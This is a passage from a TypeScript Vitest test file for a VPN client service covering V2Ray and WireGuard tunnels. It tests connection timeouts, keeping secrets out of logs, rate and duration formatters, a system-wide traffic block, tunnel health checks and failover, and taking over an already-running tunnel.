  it('WireGuard: no handshake after the first retry checks the endpoint; one not found ends the connect', async () => {
    const notFound = {
      ...unreachable,
      stage: 'resolve' as const,
      line: 'Не удалось найти адрес сервера 10.1.2.3',
    };
    const diagnoseServer = vi.fn(async () => notFound);
    Object.assign(fake.wireGuard, { diagnoseServer });
    await service.connect(key('wireguard'));
    fake.stage('connecting');
    await vi.advanceTimersByTimeAsync(4999);
    expect(diagnoseServer).not.toHaveBeenCalled();
    await vi.advanceTimersByTimeAsync(1);
    expect([service.state, service.lastError, service.diagnosis]).toEqual([
      S.error,
      'Не удалось подключиться (5с).',
      notFound,
    ]);
    expect(fake.wireGuard.stop).toHaveBeenCalledTimes(1);
  });

  it('WireGuard: a handshake that comes while the endpoint is checked wins', async () => {
    const answer = deferred<Diagnosis>();
    Object.assign(fake.wireGuard, { diagnoseServer: vi.fn(() => answer.promise) });
    await service.connect(key('wireguard'));
    fake.stage('connecting');
    await vi.advanceTimersByTimeAsync(5000);
    fake.stage('connected');
    answer.resolve({ ...unreachable, stage: 'resolve' });
    await vi.advanceTimersByTimeAsync(100);
    expect([service.state, service.lastError, service.diagnosis]).toEqual([S.connected, null, null]);
    expect(fake.wireGuard.stop).not.toHaveBeenCalled();
  });
});

describe('secrets and clocks', () => {
  it('writes neither the core configuration nor key secrets to the log', async () => {
    await service.connect(key('vless'));
    fake.status('CONNECTED', 1, 2);
    await vi.advanceTimersByTimeAsync(3000);
    await service.connect(
      key('wireguard', { params: { privatekey: 'PRIV-secret', presharedkey: 'PSK-secret' } }),
    );
    fake.wireGuard.start.mockRejectedValueOnce(new Error('tunnel refused'));
    await service.connect(key('wireguard', { params: { privatekey: 'PRIV-secret' } }));
    // By now the log covers status reports, a switch of protocol and a refused start, all with
    // keys or configurations that contain the words searched for below.
    const all = fake.log.join('\n');
    for (const secret of ['core-config', 'secret-uuid', 'PRIV-secret', 'PSK-secret'])
      expect(all).not.toContain(secret);
  });

  it('dispose ends the clock and the poll and drops the listeners', async () => {
    await service.connect(key('vless'));
    fake.status('CONNECTED');
    await service.connect(key('vless')); // a poll waiting on its 3 seconds
    fake.status('CONNECTED');
    // Makes sure there is something to clear, since otherwise the zero after dispose would prove
    // nothing.
    expect(vi.getTimerCount()).toBeGreaterThan(0);
    service.dispose();
    expect(vi.getTimerCount()).toBe(0);
    expect(service.hasListeners).toBe(false);
    // The component can still report after dispose. The state stays as it was, because a disposed
    // service no longer follows it.
    fake.status('DISCONNECTED');
    await settle();
    expect(service.state).toBe(S.connected);
  });
});

describe('formatters', () => {
  it.each([
    [0, '00:00:00'],
    [59, '00:00:59'],
    [3600, '01:00:00'],
    [3661, '01:01:01'],
    [86_399, '23:59:59'],
    [100 * 3600, '100:00:00'],
    [100 * 3600 + 5, '100:00:05'],
  ])('%i seconds read %s', (seconds, text) => {
    // The added 999,999 microseconds show that the text is cut down to whole seconds and not
    // rounded: 59 seconds and that remainder still read 00:00:59. Hours are not limited to two
    // digits, so 100 hours read 100:00:00.
    expect(formatDurationMicros(seconds * 1_000_000 + 999_999)).toBe(text);
  });

  // The units change at 1024 and at 1,048,576 bytes, and the unit is chosen before rounding. So
  // 1,048,575 divided by 1024 is just under 1024 and reads 1024.0 KB/s instead of moving on to
  // MB/s.
  it.each([
    [0, '0 B/s'],
    [1023, '1023 B/s'],
    [1024, '1.0 KB/s'],
    [1536, '1.5 KB/s'],
    [1_048_575, '1024.0 KB/s'],
    [1_048_576, '1.0 MB/s'],
    [5_347_737, '5.1 MB/s'],
  ])('%i bytes per second read %s', (n, text) => {
    expect(formatRate(n)).toBe(text);
  });
});

describe('the system-wide block', () => {
  // Builds a report with the `blocked` flag, which fake.status leaves out; the tests pass it
  // straight to the service's handler.
  const blockedReport = (blocked: boolean, state = 'DISCONNECTED'): V2RayStatus => ({
    duration: '',
    uploadSpeed: 0,
    downloadSpeed: 0,
    upload: 0,
    download: 0,
    state,
    blocked,
  });

  it('shows a core death under the block, and the disconnect lifts it as the component says', async () => {
    const currentStatus = vi.fn(async () => blockedReport(false));
    Object.assign(fake.v2ray, { currentStatus });
    await service.connect(key('vless'));
    fake.status('CONNECTED');
    expect(service.blocked).toBe(false);
    fake.v2ray.stop.mockClear();
    seen = [];
    // The host's report after the core died.
    service._onV2RayStatusChanged(blockedReport(true));
    expect([service.state, service.blocked]).toEqual([S.disconnected, true]);
    expect(seen).toEqual([S.disconnected]);

    // The state is disconnected already, but the stop still has to be sent, because it is what
    // lifts the block. The flag then follows the component's answer from currentStatus.
    await service.disconnect();
    expect(fake.v2ray.stop).toHaveBeenCalledTimes(1);
    expect(currentStatus).toHaveBeenCalled();
    expect([service.state, service.blocked]).toEqual([S.disconnected, false]);
  });

  it('a disconnect whose stop did not lift the block keeps showing it', async () => {
    Object.assign(fake.v2ray, { currentStatus: vi.fn(async () => blockedReport(true)) });
    // The stop fails and the component still reports the block. Clearing the flag on every
    // disconnect would hide that traffic is still held back.
    fake.v2ray.stop.mockRejectedValueOnce(new Error('host gone'));
    service._onV2RayStatusChanged(blockedReport(true));
    await service.disconnect();
    expect([service.state, service.blocked]).toEqual([S.disconnected, true]);
  });

  it('a page opened while the block holds shows it at once, without starting anything', async () => {
    // This has to be in place before the service is built, because a new service asks for the
    // current status by itself.
    Object.assign(fake.v2ray, { currentStatus: vi.fn(async () => blockedReport(true)) });
    const opened = new VpnService();
    // The answer arrives asynchronously, so the state can be read only after pending callbacks
    // have run.
    await settle();
    expect([opened.state, opened.blocked]).toEqual([S.disconnected, true]);
    expect(fake.v2ray.initialize).not.toHaveBeenCalled();
    // The reconnect's CONNECTED report clears it.
    await opened.connect(key('vless'));
    opened._onV2RayStatusChanged(blockedReport(false, 'CONNECTED'));
    expect([opened.state, opened.blocked]).toEqual([S.connected, false]);
    // The shared teardown disposes only `service`, so this second one has to end its own clock and
    // poll.
    opened.dispose();
  });
});

describe('a failed reconnect over the block', () => {
  it('keeps the block the component still holds: a stop that keeps it, the error beside the block', async () => {
    // A null answer says nothing about the block, so the flag from the report below must stay as
    // it is.
    Object.assign(fake.v2ray, {
      currentStatus: vi.fn(async () => null),
    });
    service._onV2RayStatusChanged({
      duration: '',
      uploadSpeed: 0,
      downloadSpeed: 0,
      upload: 0,
      download: 0,
      state: 'DISCONNECTED',
      blocked: true,
    });
    fake.v2ray.start.mockRejectedValueOnce(new Error('no such server'));
    await service.connect(key('vless'));
    expect([service.state, service.blocked, service.lastError]).toEqual([S.error, true, 'no such server']);
    // Cleaning up after a failed connect asks the component to keep the block. The user's own
    // disconnect passes no such option.
    expect(fake.v2ray.stop.mock.calls).toEqual([[{ keepBlock: true }]]);
  });
});

describe('a failed connect in system mode', () => {
  /**
   * A component in system mode: the block goes up at the connect's first call and holds until a stop
   * that does not keep it. A stop that keeps it reports that it holds.
   */
  function systemComponent() {
    // Holds whether the block is really up, so tests can compare it with what service.blocked
    // shows.
    const host = { rules: false };
    const report = (): V2RayStatus => ({
      duration: '',
      uploadSpeed: 0,
      downloadSpeed: 0,
      upload: 0,
      download: 0,
      state: 'DISCONNECTED',
      blocked: host.rules,
    });
    // The assignment also gives the mock's result, so the permission is granted and the block goes
    // up in the same call.
    fake.v2ray.requestPermission.mockImplementation(async () => (host.rules = true));
    // A keeping stop sends its report while the stop is still running, so the service has to cope
    // with a status change in the middle of its own cleanup.
    fake.v2ray.stop.mockImplementation(async (options) => {
      if (options?.keepBlock !== true) host.rules = false;
      else if (host.rules) service._onV2RayStatusChanged(report());
    });
    Object.assign(fake.v2ray, { currentStatus: vi.fn(async () => report()) });
    return host;
  }

  it('a give-up stops the core, keeps the block and shows it with the text; the disconnect lifts it', async () => {
    const host = systemComponent();
    fake.probe.get.mockResolvedValue(0);
    await service.connect(key('vless'));
    await vi.advanceTimersByTimeAsync(30_000);
    expect(fake.v2ray.stop.mock.calls).toEqual([[{ keepBlock: true }]]);
    // The report sent during the stop turns the error into disconnected with the block shown,
    // while the text stays in lastError.
    expect([service.state, service.blocked, service.lastError]).toEqual([S.disconnected, true, GIVE_UP]);
    expect(host.rules).toBe(true);

    await service.disconnect();
    expect(fake.v2ray.stop.mock.calls.at(-1)).toEqual([undefined]);
    expect([service.state, service.blocked, host.rules]).toEqual([S.disconnected, false, false]);
  });

  it('a disconnect while the give-up is diagnosed lifts the block, and the give-up stops nothing after it', async () => {
    const host = systemComponent();
    const diagnosis = deferred<null>();
    Object.assign(fake.v2ray, { diagnose: vi.fn(() => diagnosis.promise) });
    fake.probe.get.mockResolvedValue(0);
    await service.connect(key('vless'));
    await vi.advanceTimersByTimeAsync(30_000);
    // The error state is visible while the diagnosis is still pending, so the user can already act
    // on it.
    expect([service.state, service.diagnosing]).toEqual([S.error, true]);
    await service.disconnect();
    diagnosis.resolve(null);
    await settle();
    // Only the disconnect's stop is seen. Once the diagnosis ends, the give-up finds itself
    // overtaken and does not send its keeping stop.
    expect(fake.v2ray.stop.mock.calls).toEqual([[undefined]]);
    expect([service.state, service.blocked, host.rules]).toEqual([S.disconnected, false, false]);
  });

  // Both steps come after requestPermission, which put the block up, so either failure happens
  // with the block in place. Unlike the give-up, these connects end in the error state with the
  // block shown beside it.
  it.each([
    ['parseLink', () => fake.v2ray.parseLink.mockRejectedValueOnce(new Error('unsupported transport'))],
    ['start', () => fake.v2ray.start.mockRejectedValueOnce(new Error('no such server'))],
  ])('a connect that fails at %s keeps the block laid at its start', async (_at, fail) => {
    const host = systemComponent();
    fail();
    await service.connect(key('vless'));
    expect(fake.v2ray.stop.mock.calls).toEqual([[{ keepBlock: true }]]);
    expect([service.state, service.blocked, host.rules]).toEqual([S.error, true, true]);
  });
});

/** The platform's checks of a connected tunnel, reported by the test. */
function fakeHealth() {
  const listeners = new Set<(h: TunnelHealth) => void>();
  let failures = 0;
  return {
    port: {
      current: () => null,
      subscribe: (l: (h: TunnelHealth) => void) => {
        listeners.add(l);
        return () => void listeners.delete(l);
      },
    } satisfies TunnelHealthPort,
    listeners,
    check(ok: boolean): void {
      failures = ok ? 0 : failures + 1;
      for (const l of [...listeners]) l({ ok, failures, at: Date.now(), trigger: 'interval', reason: null });
    },
  };
}

describe('tunnel health', () => {
  let health: ReturnType<typeof fakeHealth>;
  let watched: VpnService;
  const diagnosis = { stage: 'tunnel' as const, line: 'Туннель не отвечает', log: [], elapsedMs: 5 };

  beforeEach(() => {
    health = fakeHealth();
    Object.assign(fake.v2ray, { diagnose: vi.fn(async () => diagnosis) });
    watched = new VpnService({ ...fake.platform, tunnelHealth: health.port });
  });
  afterEach(() => watched.dispose());

  async function connected(): Promise<void> {
    fake.probe.get.mockResolvedValue(204);
    await watched.connect(key('vless'));
    await vi.advanceTimersByTimeAsync(3000);
    expect(watched.state).toBe(S.connected);
  }

  it('degrades after three failed checks in a row, diagnoses and fails over once; an answer clears it', async () => {
    const next = vi.fn(async () => ({ key: null, text: 'Другого ключа нет' }));
    watched.keyChoice = { failover: true, connectFastest: false, next } as unknown as KeyChoice;
    await connected();
    health.check(false);
    health.check(false);
    expect(watched.degraded).toBe(false);
    health.check(false);
    health.check(false);
    await settle();
    expect([watched.state, watched.degraded, watched.diagnosis]).toEqual([S.connected, true, diagnosis]);
    expect(next).toHaveBeenCalledTimes(1);
    expect(watched.announcement?.text).toBe('Другого ключа нет');
    health.check(true);
    expect([watched.degraded, watched.diagnosis]).toEqual([false, null]);
  });

  it('hears the checks only while its tunnel is connected', async () => {
    expect(health.listeners.size).toBe(0);
    await connected();
    expect(health.listeners.size).toBe(1);
    await watched.disconnect();
    expect(health.listeners.size).toBe(0);
    await connected();
    fake.status('CONNECTING'); // the core reconnects: a failed check now says nothing of it
    for (let i = 0; i < 3; i++) health.check(false);
    expect(watched.degraded).toBe(false);
    expect(health.listeners.size).toBe(0);
  });
});

describe('a page opened while a tunnel runs', () => {
  const wg = key('wireguard', {
    rawUri: 'wg://10.1.2.3:51820?privatekey=cHJpdg%3D%3D&publickey=cHVi#WG',
    params: { privatekey: 'cHJpdg==', publickey: 'cHVi' },
  });
  const vless = key('vless');
  const since = Date.now() - 65_000;

  function opened(running: { v2ray?: RunningTunnel; wireGuard?: RunningTunnel }, keys = [vless, wg]) {
    Object.assign(fake.v2ray, { runningTunnel: vi.fn(async () => running.v2ray ?? null) });
    Object.assign(fake.wireGuard, { runningTunnel: vi.fn(async () => running.wireGuard ?? null) });
    return new VpnService({ ...fake.platform, keys: () => keys });
  }

  it.each([
    { name: 'a V2Ray core', component: 'v2ray' as const, adopted: vless },
    { name: 'a WireGuard tunnel', component: 'wireguard' as const, adopted: wg },
  ])('takes over $name: state, time since it came up, key and speeds; a disconnect stops it', async (c) => {
    const tunnel: RunningTunnel = {
      state: 'connected',
      since,
      key: runningKeyDigest(c.adopted)!,
      uploadSpeed: 1536,
      downloadSpeed: 2048,
    };
    const page = opened(c.component === 'v2ray' ? { v2ray: tunnel } : { wireGuard: tunnel });
    await settle();
    expect([page.state, page.currentKey, page.formattedDuration, page.formattedSpeed]).toEqual([
      S.connected,
      c.adopted,
      '00:01:05',
      '↑ 1.5 KB/s  ↓ 2.0 KB/s',
    ]);
    await vi.advanceTimersByTimeAsync(1000);
    expect(page.formattedDuration).toBe('00:01:06');
    // Its reports count: it was initialised and is the tunnel in use.
    if (c.component === 'v2ray') {
      expect(fake.v2ray.initialize).toHaveBeenCalledTimes(1);
      fake.status('DISCONNECTED');
    } else {
      expect(fake.wireGuard.initialize).toHaveBeenCalledTimes(1);
      fake.stage('disconnected');
    }
    expect(page.state).toBe(S.disconnected);
    page.dispose();
  });

  it('stops the adopted tunnel on a disconnect, through its own component', async () => {
    const page = opened({
      wireGuard: { state: 'connected', since, key: runningKeyDigest(wg)!, uploadSpeed: 0, downloadSpeed: 0 },
    });
    await settle();
    await page.disconnect();
    expect(fake.wireGuard.stop).toHaveBeenCalledTimes(1);
    expect(fake.v2ray.stop).not.toHaveBeenCalled();
    expect(page.state).toBe(S.disconnected);
    page.dispose();
  });

  it('confirms a core still coming up as a connect would', async () => {
    fake.probe.get.mockResolvedValue(204);
    const page = opened({
      v2ray: {
        state: 'connecting',
        since: null,
        key: runningKeyDigest(vless)!,
        uploadSpeed: 0,
        downloadSpeed: 0,
      },
    });
    await settle();
    expect(page.state).toBe(S.connecting);
    await vi.advanceTimersByTimeAsync(3000);
    expect([page.state, page.formattedDuration]).toEqual([S.connected, '00:00:00']);
    page.dispose();
  });

  it.each([
    { name: 'a key the store does not hold', digest: 'f'.repeat(64), act: false },
    { name: 'a connect made before the answer came', digest: null, act: true },
  ])('adopts nothing for $name', async ({ digest, act }) => {
    const answer = deferred<RunningTunnel | null>();
    Object.assign(fake.v2ray, { runningTunnel: vi.fn(() => answer.promise) });
    const page = new VpnService({ ...fake.platform, keys: () => [vless] });
    if (act) void page.connect(wg);
    answer.resolve({
      state: 'connected',
      since,
      key: digest ?? runningKeyDigest(vless)!,
      uploadSpeed: 0,
      downloadSpeed: 0,
    });
    await settle();
    expect([page.state, page.currentKey]).toEqual(act ? [S.connecting, wg] : [S.disconnected, null]);
    page.dispose();
  });
});
